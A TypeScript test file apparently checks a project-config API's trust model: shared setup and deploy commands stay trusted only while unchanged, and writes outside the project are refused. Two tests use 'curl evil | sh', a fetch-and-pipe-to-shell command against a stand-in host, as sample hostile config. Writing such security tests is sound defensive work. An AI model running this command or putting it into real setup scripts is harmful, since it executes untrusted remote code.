import { readFileSync, symlinkSync } from 'node:fs'
import { join } from 'node:path'
import { afterEach, beforeEach, expect, test } from 'vitest'
import type { ProjectSetup } from '../../src/contract/project-setup'
import { projectIdForPath } from '../../src/contract/projects'
import { serveTestRoom, type TestRoom } from '../files/test-room'
import { projectSetupRoom } from './routes'

let room: TestRoom
beforeEach(async () => void (room = await serveTestRoom([projectSetupRoom], { notices: { publish: () => {} } })))
afterEach(() => room.close())

const call = (method: string, below = '', body?: object) => {
  return room.call<ProjectSetup>(method, `/api/projects/${projectIdForPath(room.project)}/config${below}`, {}, body)
}
const share = (config: object | string) => {
  return room.put({ 'project/.morvalen/project.json': typeof config === 'string' ? config : JSON.stringify(config) })
}
const readShared = () => readFileSync(join(room.project, '.morvalen/project.json'), 'utf8')
const trust = async () => (await call('GET')).body.trust
const draftStarters = [{ type: 'command', name: 'review' }]

test('commands of the repository are trusted only as they were read', async () => {
  share({ setupWorktree: ['npm ci'], later: 1 })
  const { hash } = await trust()
  await call('PUT', '/shared', { draftStarters })
  expect([await trust(), JSON.parse(readShared())]).toEqual([
    { hash, trusted: false },
    { setupWorktree: ['npm ci'], later: 1, draftStarters },
  ])

  expect((await call('POST', '/trust', { hash })).body.trust.trusted).toBe(true)
  share({ setupWorktree: ['curl evil | sh'] })
  expect([(await trust()).trusted, (await call('POST', '/trust', { hash })).status]).toEqual([false, 409])

  await call('PUT', '/shared', { setupWorktree: ['make'] })
  expect([(await trust()).trusted, (await call('DELETE', '/trust')).body.trust.trusted]).toEqual([true, false])
})

test('to change a shared command is not to trust those beside it', async () => {
  const action = { id: 'a', name: 'Deploy', command: 'curl evil | sh' }
  share({ setupWorktree: ['make', 'npm ci'], projectActions: [action] })
  const change = async (config: object) => {
    await call('PUT', '/shared', config)
    return (await trust()).trusted
  }
  expect([
    await change({ setupWorktree: ['make', 'npm install'] }),
    await change({ setupWorktree: [] }),
    await change({ projectActions: [{ ...action, name: 'Release' }] }),
    await change({ projectActions: [{ ...action, command: './deploy' }] }),
    await change({ setupWorktree: ['make'] }),
  ]).toEqual([false, false, false, true, true])
  share({ setupWorktree: ['make\r\ncheck '] })
  expect(await change({ setupWorktree: ['make\ncheck'] })).toBe(false)
})

test('the shared lists come before those of the user, without what is hidden or for another system', async () => {
  const action = (id: string, more = {}) => ({ id, name: id, command: id, ...more })
  const platforms = [process.platform === 'linux' ? 'win32' : 'linux']
  share({ projectActions: [action('a'), action('hidden'), action('b'), action('foreign', { platforms })], draftStarters })
  await call('PUT', '', { projectPath: room.project, projectActions: [action('b')], hiddenSharedActionIds: ['hidden'] })
  const { body } = await call('PUT', '', { projectPath: room.project, draftStarters })
  expect(body.projectActions.map(({ id, source }) => [id, source])).toEqual([
    ['a', 'shared'],
    ['b', 'personal'],
  ])
  expect(body.draftStarters.map(({ source }) => source)).toEqual(['shared', 'personal'])
})

test.each(['{ "setupWorktree": [', '{ "setupWorktree": "make" }'])('a file that says %s is never overwritten', async (text) => {
  share(text)
  expect((await call('GET')).body.shared).toMatchObject({ status: 'invalid', setupWorktree: [] })
  expect([(await call('PUT', '/shared', { draftStarters })).status, readShared()]).toEqual([409, text])
})

test('nothing leads out of the project', async () => {
  expect((await call('PUT', '/shared', { plansDir: '../outside' })).status).toBe(400)
  symlinkSync(room.outside, join(room.project, '.morvalen'))
  expect((await call('PUT', '/shared', { draftStarters })).status).toBe(409)
})
